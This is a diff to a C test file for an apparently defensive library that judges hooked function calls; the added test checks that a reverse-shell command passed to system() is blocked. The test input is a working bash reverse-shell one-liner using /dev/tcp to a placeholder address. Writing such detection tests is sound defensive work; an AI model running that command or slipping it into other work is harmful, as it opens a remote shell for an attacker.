@@ -337,6 +337,33 @@ static void test_check_chain(const char* options) {
   ovra_check_chain(NULL, &r, 1, "system", benign, sizeof benign - 1, 0, 0);
   check(r.detected == 1 && r.recognizer == OVRA_RECOGNIZER_LOG && r.rule_id == 0,
         "with log_flag it gets the log verdict");
+  {
+    /* The one call a host makes per hooked call: the arguments in, the action out. */
+    static const char shell[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";
+    OvraArg args[2];
+    OvraCall call;
+    OvraJudgement j;
+    args[0].data = shell;
+    args[0].length = sizeof shell - 1;
+    args[1].data = NULL;
+    args[1].length = 0;
+    memset(&call, 0, sizeof call);
+    call.function = "system";
+    call.args = args;
+    call.arg_count = 2;
+    check(ovra_judge_call(&call, &j) == OVRA_JUDGE_OK, "the judge takes the call");
+    check(j.action == OVRA_JUDGED_BLOCK && j.rule_id == 1001 && j.unjudged == OVRA_UNJUDGED_NO,
+          "the judge refuses the reverse shell");
+    /* The chain marks the subject (as ovra_check_chain marked `attack`); the
+     * judge reports the mark and leaves the host's bytes, here read-only. */
+    check(j.subject_mark == 'B', "the subject's mark is reported");
+    check_str(ovra_judged_action_name(j.action), "block", "judged action names");
+    call.function = "no_such_function";
+    check(ovra_judge_call(&call, &j) == OVRA_JUDGE_OK && j.unjudged == OVRA_UNJUDGED_NOT_HOOKED &&
+              j.action == OVRA_JUDGED_NONE,
+          "a function the rules do not hook is not judged");
+    check(ovra_judge_call(NULL, &j) == OVRA_JUDGE_BAD_CALL, "no call, no judgement");
+  }
   hooked_seen = 0;
   ovra_func_foreach(count_hooked);
   check(hooked_seen > 0, "the hooked functions are offered");
